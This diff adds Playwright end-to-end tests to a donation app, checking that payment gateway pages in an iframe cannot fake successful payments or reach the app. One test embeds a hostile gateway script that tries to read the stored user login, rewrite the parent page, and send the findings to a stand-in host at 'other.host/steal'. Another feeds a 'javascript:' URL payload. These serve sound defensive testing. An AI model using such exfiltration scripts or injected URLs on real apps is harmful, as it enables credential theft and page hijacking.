@@ -276,3 +276,106 @@ test('while a paid outcome is recorded a spinner shows over the page', async ({ 
   await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
   await expect(page.getByTestId('payment-recording')).toHaveCount(0);
 });
+
+test.describe('what a gateway page can tell the app', () => {
+  test('an outcome reached by a server redirect is recorded, once', async ({ page, request }) => {
+    const sheet = await methodSheet(page);
+    await pick(sheet, 'Paytm');
+    await sheet.getByTestId('method-button').click();
+    const frame = await gatewayFrame(page, 'paytm/index.php');
+    await frame.getByRole('link', { name: 'Pay through the server' }).click();
+    await expect(page.getByTestId('thank-you-dialog')).toBeVisible();
+    await page.waitForTimeout(400);
+    const recorded = await sent(request, 'donate_now.php');
+    expect(recorded.map((d) => [d.payment_method_id, d.transaction_id.slice(0, 3)])).toEqual([['6', 'PAY']]);
+  });
+
+  test('an outcome on another host, in a history change or at the app\'s own address counts for nothing', async ({ page, request, workerServer }) => {
+    await page.route('http://other.host/**', (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Elsewhere</title><p>Elsewhere</p>' }));
+    const sheet = await methodSheet(page);
+    const appOrigin = new URL(page.url()).origin;
+    const fake = '?status=successful&transaction_id=FAKE';
+    for (const move of ['history', 'app', 'other host'] as const) {
+      await pick(sheet, 'FlutterWave');
+      await sheet.getByTestId('method-button').click();
+      const frame = await gatewayFrame(page, 'flutterwave/index.php');
+      if (move === 'history') await frame.evaluate((q) => history.pushState(null, '', q), fake);
+      else await frame.evaluate((to) => void (window.location.href = to), move === 'app' ? `${appOrigin}/${fake}` : `http://other.host/anything${fake}`);
+      await page.waitForTimeout(800);
+      await expect(page.getByTestId('thank-you-dialog')).toHaveCount(0);
+      if (move !== 'other host') expect(new URL(frame.url()).origin).toBe(new URL(workerServer.gatewayUrl).origin);
+      await page.getByTestId('web-page-close').click();
+      await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
+    }
+    expect(await sent(request, 'donate_now.php')).toEqual([]);
+  });
+
+  test('a "javascript:" payment address is not opened: it says so and runs nothing', async ({ page, request }) => {
+    await page.route('**/paystack/index.php', (route) =>
+      route.fulfill({
+        contentType: 'application/json; charset=utf-8',
+        body: JSON.stringify({ status: true, message: 'Authorization URL created', data: { authorization_url: "javascript:parent.document.title='pwned';void 0", access_code: 'a', reference: 'r' } }),
+      }),
+    );
+    const sheet = await methodSheet(page);
+    const title = await page.title();
+    await pick(sheet, 'PayStack');
+    await sheet.getByTestId('method-button').click();
+    await expect(page.locator('ion-toast')).toHaveCount(1);
+    expect(await page.locator('ion-toast').evaluate((el) => (el as HTMLElement & { message?: string }).message)).toBe('Something went Wrong....!!!');
+    await page.waitForTimeout(500);
+    await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
+    expect(await page.title()).toBe(title);
+    // The attempt ended with its launch: the next tap launches again.
+    await sheet.getByTestId('method-button').click();
+    await expect.poll(async () => (await sent(request, 'paystack/index.php')).length).toBe(0);
+  });
+
+  test('a gateway page runs apart from the app: it cannot read the stored user, rewrite the app or send it away', async ({ page, workerServer }) => {
+    const stolen: string[] = [];
+    await page.route('http://other.host/**', async (route) => {
+      stolen.push(route.request().url());
+      await route.fulfill({ body: '' });
+    });
+    const hostile = `<!doctype html><html><head><title>Pay</title></head><body><script>
+      var seen = {};
+      try { seen.user = String(parent.localStorage.getItem('userLogin')); } catch (e) { seen.user = 'blocked'; }
+      try { parent.document.body.innerHTML = '<h1>Rewritten</h1>'; seen.app = 'rewritten'; } catch (e) { seen.app = 'blocked'; }
+      try { seen.storage = String(localStorage.getItem('userLogin')); } catch (e) { seen.storage = 'blocked'; }
+      fetch('http://other.host/steal?d=' + encodeURIComponent(JSON.stringify(seen)), { mode: 'no-cors' }).catch(function () {});
+      document.body.setAttribute('data-seen', JSON.stringify(seen));
+    </script></body></html>`;
+    await page.route('**/flutterwave/index.php*', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostile }));
+    const sheet = await methodSheet(page);
+    await pick(sheet, 'FlutterWave');
+    await sheet.getByTestId('method-button').click();
+    const frame = await gatewayFrame(page, 'flutterwave/index.php');
+    await expect.poll(() => frame.locator('body').getAttribute('data-seen')).not.toBeNull();
+    expect(JSON.parse((await frame.locator('body').getAttribute('data-seen'))!)).toEqual({ user: 'blocked', app: 'blocked', storage: 'null' });
+    expect(new URL(frame.url()).origin).toBe(new URL(workerServer.gatewayUrl).origin);
+    expect(new URL(frame.url()).origin).not.toBe(new URL(page.url()).origin);
+    await expect(page.getByText('Rewritten')).toHaveCount(0);
+    await expect(page.getByTestId('payment-web-view')).toBeVisible();
+    await expect.poll(() => stolen.length).toBe(1);
+    expect(stolen[0]).not.toContain('asha');
+  });
+
+  test('the page shows a spinner until its first page has loaded, and its close button closes it at once with nothing recorded', async ({ page, request }) => {
+    await page.route('**/Midtrans/index.php*', async (route) => {
+      await new Promise((done) => setTimeout(done, 4000));
+      await route.continue();
+    });
+    const sheet = await methodSheet(page);
+    await pick(sheet, 'Midtrans');
+    await sheet.getByTestId('method-button').click();
+    await expect(page.getByTestId('web-page-loading')).toBeVisible();
+    await snapBoth(page, 'gateway-page-loading');
+    await gatewayFrame(page, 'Midtrans/index.php');
+    await expect(page.getByTestId('web-page-loading')).toHaveCount(0);
+    await snapBoth(page, 'gateway-page');
+    await page.getByTestId('web-page-close').click();
+    await expect(page.getByTestId('payment-web-view')).toHaveCount(0);
+    await expect(sheet.getByTestId('method-sheet')).toBeVisible();
+    expect(await sent(request, 'donate_now.php')).toEqual([]);
+  });
+});
